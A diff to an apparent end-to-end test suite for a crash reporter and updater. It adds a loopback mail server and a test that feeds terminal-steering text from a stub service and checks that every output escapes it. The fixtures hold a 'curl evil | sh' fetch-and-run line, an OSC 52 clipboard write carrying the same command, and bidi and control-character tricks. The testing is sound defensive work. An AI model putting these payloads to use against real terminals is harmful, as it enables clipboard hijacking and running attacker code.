@@ -15,6 +15,7 @@ import re
 import select
 import shutil
 import signal
+import socket
 import subprocess
 import sys
 import tempfile
@@ -146,15 +147,18 @@ class Case:
         self.stub = None
         self.log_start = 0
         self.terminals = []
+        self.extra_env = {}
+        self.smtp = None
 
     def close(self):
         for t in self.terminals:
             t.close()
         if self.service:
             subprocess.run(["bash", SERVICE_TOOL, "stop", self.service], capture_output=True)
-        if self.stub:
-            self.stub.kill()
-            self.stub.wait()
+        for p in (self.stub, self.smtp):
+            if p:
+                p.kill()
+                p.wait()
         shutil.rmtree(self.work, ignore_errors=True)
 
     def make_file(self, path, size):
@@ -170,11 +174,14 @@ class Case:
                                   capture_output=True, text=True).stdout.strip()
         self.mark_log()
 
-    def start_stub_service(self, mode):
+    def start_stub_service(self, mode, env=None):
         """The end-to-end cases' misbehaving service (500: every request fails)."""
         port_file = os.path.join(self.work, "stub.port")
+        if os.path.exists(port_file):
+            os.remove(port_file)
         stub = subprocess.Popen([sys.executable, os.path.join(SUPPORT_DIR, "stub_service.py"), mode, port_file,
-                                 os.path.join(self.work, "stub.log")], start_new_session=True)
+                                 os.path.join(self.work, "stub.log")], start_new_session=True,
+                                env=dict(os.environ, **(env or {})))
         self.stub = stub
         deadline = time.monotonic() + DEADLINE_S
         while not os.path.exists(port_file):
@@ -183,6 +190,44 @@ class Case:
             time.sleep(0.1)
         with open(port_file) as f:
             self.url = "http://127.0.0.1:%s/downloads/getfile.aspx?md5=" % f.read().strip()
+
+    def stop_stub_service(self):
+        self.stub.kill()
+        self.stub.wait()
+        self.stub = None
+
+    def stub_requests(self):
+        with open(os.path.join(self.work, "stub.log")) as f:
+            return f.read().splitlines()
+
+    def start_smtp_server(self):
+        """A loopback SMTP server with STARTTLS, and the crash reporter's mail configuration pointing at it."""
+        smtp = os.path.join(self.work, "smtp")
+        os.makedirs(os.path.join(smtp, "out"))
+        subprocess.run(["openssl", "req", "-x509", "-newkey", "rsa:2048", "-nodes", "-days", "1", "-subj", "/CN=127.0.0.1",
+                        "-addext", "subjectAltName=IP:127.0.0.1", "-keyout", os.path.join(smtp, "key.pem"),
+                        "-out", os.path.join(smtp, "cert.pem")], check=True, capture_output=True)
+        with socket.socket() as probe:
+            probe.bind(("127.0.0.1", 0))
+            port = probe.getsockname()[1]
+        env = dict(os.environ, SMTP_TEST_ACCOUNT="SmtpUser", SMTP_TEST_PASSWORD="e2e-only-secret")
+        self.smtp = subprocess.Popen(["/usr/bin/python3", os.path.join(SUPPORT_DIR, "smtp_server.py"), "starttls",
+                                      str(port), os.path.join(smtp, "out"), os.path.join(smtp, "cert.pem"),
+                                      os.path.join(smtp, "key.pem")], env=env, start_new_session=True,
+                                     stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL)
+        deadline = time.monotonic() + DEADLINE_S
+        while not os.path.exists(os.path.join(smtp, "out", "ready")):
+            check(self.smtp.poll() is None, "the SMTP server ended at start")
+            check(time.monotonic() < deadline, "the SMTP server did not listen")
+            time.sleep(0.1)
+        config = os.path.join(self.work, "crash-mail.conf")
+        with open(config, "w") as f:
+            f.write("recipient = support@dolvin.example\nsmtp_server = 127.0.0.1\nsmtp_port = %d\n"
+                    "smtp_account = SmtpUser\nsmtp_password = e2e-only-secret\nsmtp_ca_file = %s\n"
+                    % (port, os.path.join(smtp, "cert.pem")))
+        os.chmod(config, 0o600)
+        self.extra_env["TARNWELL_CRASH_MAIL_CONFIG"] = config
+        return os.path.join(smtp, "out")
 
     def install_program(self):
         """The program and its crash handler in a folder of their own, which keeps the bug report file."""
@@ -241,6 +286,7 @@ class Case:
         for v in ("ASAN_OPTIONS", "UBSAN_OPTIONS", "LSAN_OPTIONS", "CI"):
             if v in os.environ:
                 env[v] = os.environ[v]
+        env.update(self.extra_env)
         return env
 
     def in_terminal(self, *args, stdout=None):
@@ -458,6 +504,88 @@ def case_crash_unattended_to_stderr(c):
     check("tarnwell-updater: HTTP/1.1 500 Internal Server Error\n" in run.stderr, "stderr %r" % run.stderr)
     check("Bug report: %s\n" % bug_report in run.stderr, "stderr %r" % run.stderr)
     check("Your choice" not in run.stdout + run.stderr, "a prompt with nobody to answer it")
+
+
+# Text from the service meant to steer the terminal it is shown on:
+# (what it is, stub mode, the stub's environment, how the text shows written out).
+HOSTILE_TEXTS = [
+    ("status line: OSC 0, OSC 52, CSI 2J, a bare CR", "hostilestatus",
+     {"STUB_STATUS_TEXT": "\x1b]0;owned\x07\x1b]52;c;Y3VybCBldmlsIHwgc2g=\x07\x1b[2J\rRun: curl evil | sh"},
+     "\\x1B]0;owned\\x07\\x1B]52;c;Y3VybCBldmlsIHwgc2g=\\x07\\x1B[2J\\x0DRun:"),
+    ("malformed escape with ESC c", "hostilereply", {"STUB_REPLY_NAME": "fw%\x1bc.bin"},
+     "(%\\x1Bc)"),
+    ("name with U+009B", "hostilereply", {"STUB_REPLY_NAME": "fw%C2%9B31m.bin"}, "(\"fw\\xC2\\x9B31m.bin\")"),
+    ("bidi override", "hostilereply", {"STUB_REPLY_NAME": "fw%E2%80%AEnib.exe"}, "(\"fw\\xE2\\x80\\xAEnib.exe\")"),
+    ("300-byte name", "hostilereply", {"STUB_REPLY_NAME": "x" * 296 + ".bin"}, "names no usable file"),
+]
+
+# Characters that steer a terminal or hide text: C1 controls, bidirectional and invisible format characters.
+HIDDEN = re.compile("[\u0080-\u009f\u00ad\u061c\u200b-\u200f\u2028-\u202e\u2060-\u206f\ufeff"
+                    "\udc80-\udc9f]")
+
+
+def steering(data, own_sequences=()):
+    """What in data could steer a terminal: ESC, C1, raw controls (a line end's CR aside), format characters."""
+    text = data.decode("utf-8", errors="surrogateescape")
+    for own in own_sequences:
+        text = text.replace(own, "")
+    text = text.replace("\r\n", "\n")
+    found = [ch for ch in text if (ord(ch) < 0x20 and ch not in "\n\t") or ord(ch) == 0x7f]
+    return found + HIDDEN.findall(text)
+
+
+def case_hostile_texts_are_written_out(c):
+    bug_report = c.install_program()
+    mail_out = c.start_smtp_server()
+    box_prompt = "Your choice (1-6, Enter = 4): "
+    for number, (what, mode, stub_env, shown) in enumerate(HOSTILE_TEXTS, 1):
+        c.start_stub_service(mode, stub_env)
+        t = c.in_terminal()
+        t.expect_next(box_prompt)
+        t.send("3")
+        t.expect_next(box_prompt)
+        t.send("1")
+        t.expect_next("Your Name: ")
+        t.send("Ada\r")
+        t.expect_next("Your Email Address: ")
+        t.send("ada@example.org\r")
+        t.expect_next("Remember\r\nYes/No (Enter = No): ")
+        t.send("\r")
+        t.expect_next("(Enter = Continue): ")
+        t.send("\r")
+        t.expect_next("> ")
+        t.send("Checked for an update.\r")
+        t.expect_next("> ")
+        t.send("\r")
+        t.expect_next("(Enter = Continue): ")
+        t.send("\r")
+        t.expect_next(box_prompt)
+        t.send("6")
+        check(t.wait() == 1, "%s: exit code %s:\n%s" % (what, t.process.returncode, t.text()))
+        # The terminal breaks long lines at blanks.
+        check(shown in re.sub(r"\s+", " ", t.text()), "%s: the terminal does not show %r:\n%s" % (what, shown, t.text()))
+        mail = os.path.join(mail_out, "mail-%d.eml" % number)
+        check(os.path.exists(mail), "%s: no mail reached the SMTP server:\n%s" % (what, t.text()))
+        parts = os.path.join(c.work, "parts-%d" % number)
+        subprocess.run(["/usr/bin/python3", os.path.join(SUPPORT_DIR, "mail_parts.py"), mail, parts], check=True)
+        with open(os.path.join(parts, "body"), "rb") as f:
+            body = f.read()
+        with open(os.path.join(parts, "subject"), "rb") as f:
+            subject = f.read()
+        with open(bug_report, "rb") as f:
+            report = f.read()
+        check(shown.encode() in body, "%s: the mail does not show %r" % (what, shown))
+        run = c.unattended("/silentcheck")
+        for sink, data, own in (("terminal", t.screen, ("\x1b[K", "\x1b[A\r")), ("report file", report, ()),
+                                ("mail body", body, ()), ("mail subject", subject, ()),
+                                ("stderr", run.stderr.encode(errors="surrogateescape"), ())):
+            found = steering(data, own)
+            check(not found, "%s: the %s got %r" % (what, sink, found))
+        if mode == "hostilereply":
+            check(not [r for r in c.stub_requests() if "/files/" in r], "%s: the file was downloaded" % what)
+        else:
+            check(shown in run.stderr, "%s: stderr does not show %r: %r" % (what, shown, run.stderr))
+        c.stop_stub_service()
 
 
 CASES = {name[len("case_"):]: fn for name, fn in globals().items() if name.startswith("case_")}
